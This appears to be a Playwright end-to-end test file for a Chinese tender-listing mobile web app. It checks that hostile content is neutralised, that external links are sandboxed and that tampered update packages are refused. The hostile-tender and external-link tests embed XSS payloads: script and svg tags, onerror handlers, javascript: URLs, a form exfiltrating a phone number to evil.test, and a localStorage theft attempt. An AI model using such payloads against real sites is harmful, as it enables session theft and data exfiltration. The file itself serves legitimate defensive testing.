import { createHash } from 'node:crypto'
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser, BrowserContext, Page } from 'playwright-core'
import { launchBrowser, phoneContext, screenshot } from '../src/browser'
import { operator } from '../src/operator'
import { startServer, type RunningServer } from '../src/server'
import { animationsEnded } from '../src/waits'
import { pathOf } from '../src/api'

let browser: Browser

beforeAll(async () => {
  browser = await launchBrowser()
})

afterAll(async () => {
  await browser?.close()
})

const toast = (page: Page) => page.locator('.van-toast__text')

/** A screenshot once dialogs and toasts have finished moving in or out. */
async function settledShot(page: Page, name: string): Promise<void> {
  await animationsEnded(page)
  await screenshot(page, name)
}
const dialog = (page: Page) => page.locator('.van-dialog:visible')

async function tenders(server: RunningServer): Promise<Array<{ id: number; name: string }>> {
  const response = await fetch(server.url + pathOf('getBidList'))
  return ((await response.json()) as { data: Array<{ id: number; name: string }> }).data
}

describe('content screens', () => {
  let server: RunningServer
  // Belongs to the test that is running: open() or the test itself sets it, and the test closes it
  // at its end. Two tests running at once would overwrite each other's context.
  let context: BrowserContext

  beforeAll(async () => {
    server = await startServer()
  })

  afterAll(async () => {
    await server?.dispose()
  })

  // The hash goes straight to a screen, as in open('#/pages/advertisement/index?id=5'); without
  // one the app starts on its home screen.
  async function open(hash = ''): Promise<Page> {
    context = await phoneContext(browser)
    const page = await context.newPage()
    await page.goto(server.url + '/' + hash)
    return page
  }

  it('opens the tender list from the home tab and reads a record', async () => {
    const page = await open()
    await page.locator('[data-test="home-information"]').click()
    await page.locator('[data-test="information-item"]').first().waitFor()
    expect(await page.locator('.information [data-test="carousel-banner"]').count()).toBe(3)
    const names = await page.locator('[data-test="information-name"]').allInnerTexts()
    // Compares order as well as content, so the screen has to list the tenders just as the server
    // sends them.
    expect(names).toEqual((await tenders(server)).map((t) => t.name))
    // An image is also "complete" after a failed load, so this only settles the list for the
    // screenshot. It does not prove that the pictures arrived.
    await page.waitForFunction(() =>
      [...document.querySelectorAll('.information__picture')].every((img) => (img as HTMLImageElement).complete),
    )
    await screenshot(page, 'information-list')

    await page.locator('[data-test="information-item"]').first().click()
    await page.locator('[data-test="tender-body"] h3').first().waitFor()
    // Titles keep their first five characters and get three dots, so "恶意内容测试公告" would become
    // "恶意内容测...".
    expect(await page.locator('.tender .ccnav__title').innerText()).toBe(names[0]!.slice(0, 5) + '...')
    expect(await page.locator('[data-test="tender-heading"]').innerText()).toBe(names[0]!.slice(0, 5) + '...')
    // decode() rejects for a picture that cannot be decoded, so this line is a check as well as a
    // wait.
    await page.locator('[data-test="tender-picture"]').evaluate((img: HTMLImageElement) => img.decode())
    await screenshot(page, 'information-detail')
    await context.close()
  })

  it('shows a hostile tender body as harmless text and images', async () => {
    const dir = mkdtempSync(join(tmpdir(), 'hostile-'))
    const body = join(dir, 'hostile.html')
    writeFileSync(
      body,
      [
        '<h3>一、项目概况</h3>',
        '<p onclick="window.__pwned = \'click\'" onmouseover="window.__pwned = \'hover\'">某工程需租赁挖掘机3台。</p>',
        '<script>window.__pwned = "script"</script>',
        '<img src="x" onerror="window.__pwned = \'onerror\'" alt="坏图">',
        '<img src="http://evil.test/track.gif" alt="外部追踪图">',
        '<a href="javascript:window.__pwned = \'link\'" data-hostile="link">查看原文</a>',
        '<iframe src="javascript:parent.__pwned = \'frame\'"></iframe>',
        '<svg><script>window.__pwned = "svg"</script></svg>',
        '<form action="https://evil.test/steal"><input name="phone" value="13800000001"><button>提交</button></form>',
        '<style>body { display: none }</style>',
        '<p>报名截止：公告发布后10日内。</p>',
      ].join(''),
    )
    expect(
      await operator(server, 'tender-add', '--name', '恶意内容测试公告', '--title', '招标公告', '--content', body),
    ).toBe(0)
    rmSync(dir, { recursive: true, force: true })
    const id = (await tenders(server)).find((t) => t.name === '恶意内容测试公告')!.id

    const page = await open()
    const dialogs: string[] = []
    const foreign: string[] = []
    page.on('dialog', (d) => void d.dismiss().then(() => dialogs.push(d.message())))
    page.on('request', (request) => {
      if (request.url().includes('evil.test')) foreign.push(request.url())
    })
    await page.goto(`${server.url}/#/pages/information/detail?id=${id}`)
    await page.locator('[data-test="tender-body"] h3').waitFor()
    const rich = page.locator('[data-test="tender-body"]')
    await rich.locator('p').first().click()
    await rich.locator('p').first().hover()
    await rich.getByText('查看原文').click()
    // every picture has loaded or failed, so any handler on it has had its chance
    await page.waitForFunction(() => [...document.images].every((image) => image.complete))
    await animationsEnded(page)

    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
    expect(dialogs).toEqual([])
    expect(foreign).toEqual([])
    expect(
      await rich.locator('script, iframe, form, input, style, svg, [onclick], [onerror], [onmouseover]').count(),
    ).toBe(0)
    expect(await rich.locator('a').getAttribute('href')).toBeNull()
    expect(await rich.innerText()).toContain('报名截止：公告发布后10日内。')
    expect(new URL(page.url()).hash).toBe(`#/pages/information/detail?id=${id}`)
    expect(await page.locator('body').isVisible()).toBe(true)
    await screenshot(page, 'information-hostile')
    await context.close()
  })

  it('opens the advertisement by a link and bookmarks it', async () => {
    const page = await open('#/pages/advertisement/index?id=5')
    await page.locator('[data-test="ad-title"]').waitFor()
    expect(await page.locator('[data-test="ad-title"]').innerText()).toBe('2024年最新款挖掘机')
    expect(await page.locator('[data-test="ad-tag"]').allInnerTexts()).toEqual(['全新设备', '全国联保', '分期付款'])
    await page
      .locator('[data-test="carousel-banner"]')
      .first()
      .evaluate((img: HTMLImageElement) => img.decode())
    await screenshot(page, 'advertisement')

    await page.locator('[data-test="ad-collect"]').click()
    await expect.poll(() => toast(page).innerText()).toBe('已收藏')
    expect(await page.locator('[data-test="ad-collect"]').innerText()).toContain('已收藏')
    await settledShot(page, 'advertisement-collected')
    await page.locator('.van-toast', { hasText: '已收藏' }).waitFor({ state: 'hidden' })
    await page.locator('[data-test="ad-collect"]').click()
    await expect.poll(() => toast(page).innerText()).toBe('已取消收藏')

    await page.locator('.ad__card').last().scrollIntoViewIfNeeded()
    await settledShot(page, 'advertisement-detail')
    await page.locator('[data-test="ad-share"]').click()
    await page.locator('.van-share-sheet').waitFor()
    expect(await page.locator('.van-share-sheet').innerText()).toContain('暂无可用的分享方式')
    await context.close()
  })

  it('opens a banner link in the sandboxed external link screen', async () => {
    context = await phoneContext(browser)
    // the outside site, answered here: the machine has no internet
    await context.route('https://www.example.com/**', (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body:
          '<!doctype html><html><head><meta name="viewport" content="width=device-width"><title>招标信息平台</title></head>' +
          '<body style="font-family:sans-serif;margin:0"><header style="background:#0e5fd8;color:#fff;padding:16px;font-size:18px">招标信息平台</header>' +
          '<main style="padding:16px"><p>最新设备采购与租赁招标信息每日更新。</p><ul><li>某矿山土石方工程设备租赁</li><li>市政道路养护压路机采购</li></ul>' +
          '<button id="escape" onclick="try{top.location.href=\'https://evil.test/\'}catch(e){document.body.dataset.blocked=1}">离开</button>' +
          '<script>try{parent.localStorage.setItem("stolen","1")}catch(e){document.body.dataset.storage="denied"}</script></main></body></html>',
      }),
    )
    const page = await context.newPage()
    await page.goto(server.url + '/')
    await page.locator('[data-test="carousel-banner"]').nth(2).dispatchEvent('click')
    await expect.poll(() => new URL(page.url()).hash).toBe('#/pages/externallink/index')
    const frame = page.locator('[data-test="web-view"]')
    expect(await frame.getAttribute('src')).toBe('https://www.example.com/tender')
    expect(await frame.getAttribute('sandbox')).not.toMatch(/allow-top-navigation/)
    await expect.poll(() => page.locator('.external-link .ccnav__title').innerText()).toBe('www.example.com')
    const inner = page.frameLocator('[data-test="web-view"]')
    await inner.locator('#escape').click()
    await inner.locator('body[data-blocked="1"]').waitFor({ timeout: 5000 })
    expect(new URL(page.url()).hash).toBe('#/pages/externallink/index')
    expect(await inner.locator('body').getAttribute('data-storage')).toBe('denied')
    expect(await page.evaluate(() => window.localStorage.getItem('stolen'))).toBeNull()
    expect(await page.evaluate(() => window.localStorage.getItem('linkUrl'))).toBe('www.example.com/tender')
    await screenshot(page, 'externallink')
    await context.close()
  })

  it('says "页面加载失败" for a link that is no web page', async () => {
    const page = await open()
    await page.locator('[data-test="home-information"]').waitFor()
    // The screen takes its link from local storage and not from the URL, so the key is set by
    // hand. That needs a page of the server's origin to be open already.
    await page.evaluate(() => window.localStorage.setItem('linkUrl', 'javascript:alert(1)'))
    // Only the hash differs from the current address, so the app changes screens without a reload.
    await page.goto(server.url + '/#/pages/externallink/index')
    await expect.poll(() => toast(page).innerText()).toBe('页面加载失败')
    expect(await page.locator('[data-test="web-view"]').count()).toBe(0)
    await settledShot(page, 'externallink-failed')
    await context.close()
  })
})

describe('version check', () => {
  let server: RunningServer
  // Just a string in place of a real app package: the tests download it and compare hashes, and
  // nothing ever installs it.
  const PACKAGE = 'PK-this-is-the-offered-package'

  beforeAll(async () => {
    server = await startServer()
    mkdirSync(join(server.dataDir, 'packages'), { recursive: true })
    writeFileSync(join(server.dataDir, 'packages', 'app-9.0.0.apk'), PACKAGE)
  })

  afterAll(async () => {
    await server?.dispose()
  })

  // Writes the offer while the server is already running, so call it before launch(). Each call
  // replaces the previous offer. pkgurl is a bare file name, which the app later requests as
  // /packages/app-9.0.0.apk.
  function offer(strategy: 'force' | 'recommend') {
    writeFileSync(
      join(server.dataDir, 'upgrade.json'),
      JSON.stringify({
        version: '9.0.0',
        description: '新增招标资讯，修复若干问题。',
        strategy,
        pkgurl: 'app-9.0.0.apk',
      }),
    )
  }

  async function launch(context: BrowserContext): Promise<Page> {
    const page = await context.newPage()
    const answered = page.waitForResponse((r) => r.url().endsWith(pathOf('version')))
    await page.goto(server.url + '/')
    await answered
    return page
  }

  it('offers a recommended update once and not again at the next launch', async () => {
    offer('recommend')
    const context = await phoneContext(browser)
    const page = await launch(context)
    await dialog(page).waitFor()
    expect(await dialog(page).locator('.van-dialog__header').innerText()).toBe('新版本')
    expect(await dialog(page).locator('.van-dialog__message').innerText()).toBe('新增招标资讯，修复若干问题。')
    expect(await dialog(page).locator('.van-dialog__cancel').innerText()).toBe('暂不更新')
    expect(await dialog(page).locator('.van-dialog__confirm').innerText()).toBe('立即更新')
    await settledShot(page, 'update-recommend')
    await dialog(page).locator('.van-dialog__cancel').click()
    await expect.poll(() => page.evaluate(() => window.localStorage.getItem('skip_version'))).toBe('9.0.0')

    const next = await launch(context)
    await next.locator('[data-test="home-information"]').waitFor()
    // the answer is in (launch waited for it); a dialog it opened would be moving in now
    await animationsEnded(next)
    expect(await dialog(next).count()).toBe(0)
    await context.close()
  })

  it('leaves the old version under "force" for a reload, and an accepted update ends in the failed installation of a browser', async () => {
    offer('force')
    const context = await phoneContext(browser)
    const page = await launch(context)
    await dialog(page).waitFor()
    expect(await dialog(page).locator('.van-dialog__cancel').innerText()).toBe('退出应用')
    await settledShot(page, 'update-force')
    await dialog(page).locator('.van-dialog__cancel').click()

    // a tab cannot close itself: the old version stays behind a dialog that nothing closes
    const blocker = page.getByRole('dialog', { name: '需要重新加载' })
    await blocker.waitFor()
    expect(await blocker.locator('.van-dialog__message').innerText()).toBe(
      '当前版本已停止使用，\n请重新加载以使用新版本。',
    )
    await settledShot(page, 'update-force-reload')
    await page.keyboard.press('Escape')
    await page.evaluate(() => history.back())
    const tabBarCovered = () =>
      page.evaluate(() => {
        const bar = document.querySelector('.tab-bar')!.getBoundingClientRect()
        const hit = document.elementFromPoint(bar.left + bar.width / 2, bar.top + bar.height / 2)
        return hit?.closest('.tab-bar') === null
      })
    expect(await tabBarCovered()).toBe(true)
    expect(await blocker.isVisible()).toBe(true)
    expect(await page.evaluate(() => window.localStorage.getItem('skip_version'))).toBeNull()

    // the reload is the next launch: it asks again
    const askedAgain = page.waitForResponse((r) => r.url().endsWith(pathOf('version')))
    await blocker.getByRole('button', { name: '重新加载' }).click()
    await askedAgain
    await expect.poll(() => dialog(page).locator('.van-dialog__cancel').innerText()).toBe('退出应用')

    const download = page.waitForResponse((r) => r.url().endsWith('/packages/app-9.0.0.apk'))
    await dialog(page).locator('.van-dialog__confirm').click()
    expect((await download).status()).toBe(200)
    await expect
      .poll(() => dialog(page).locator('.van-dialog__message').innerText())
      .toBe('新版本已经准备好，是否更新应用？')
    await settledShot(page, 'update-ready')
    await dialog(page).locator('.van-dialog__confirm').click()
    await expect
      .poll(() => dialog(page).locator('.van-dialog__message').innerText())
      .toBe('安装wgt文件失败[-1]：当前环境不支持安装更新')
    await settledShot(page, 'update-install-failed')
    await context.close()
  })

  it('refuses a downloaded package whose hash is not the offered one', async () => {
    offer('recommend')
    const context = await phoneContext(browser)
    // something between the server and the phone swaps the package
    await context.route('**/packages/app-9.0.0.apk', (route) =>
      route.fulfill({ body: 'PK-tampered', contentType: 'application/octet-stream' }),
    )
    const page = await launch(context)
    await dialog(page).locator('.van-dialog__confirm').click()
    // The swapped package is still announced as ready. The mismatch shows only after the second
    // confirmation, when installation is attempted.
    await expect
      .poll(() => dialog(page).locator('.van-dialog__message').innerText())
      .toBe('新版本已经准备好，是否更新应用？')
    await dialog(page).locator('.van-dialog__confirm').click()
    await expect
      .poll(() => dialog(page).locator('.van-dialog__message').innerText())
      .toBe('安装wgt文件失败[sha256]：安装包校验失败')
    // Guards the premise of the test: the refusal means something only if the two contents really
    // hash differently.
    expect(createHash('sha256').update('PK-tampered').digest('hex')).not.toBe(
      createHash('sha256').update(PACKAGE).digest('hex'),
    )
    await context.close()
  })
})
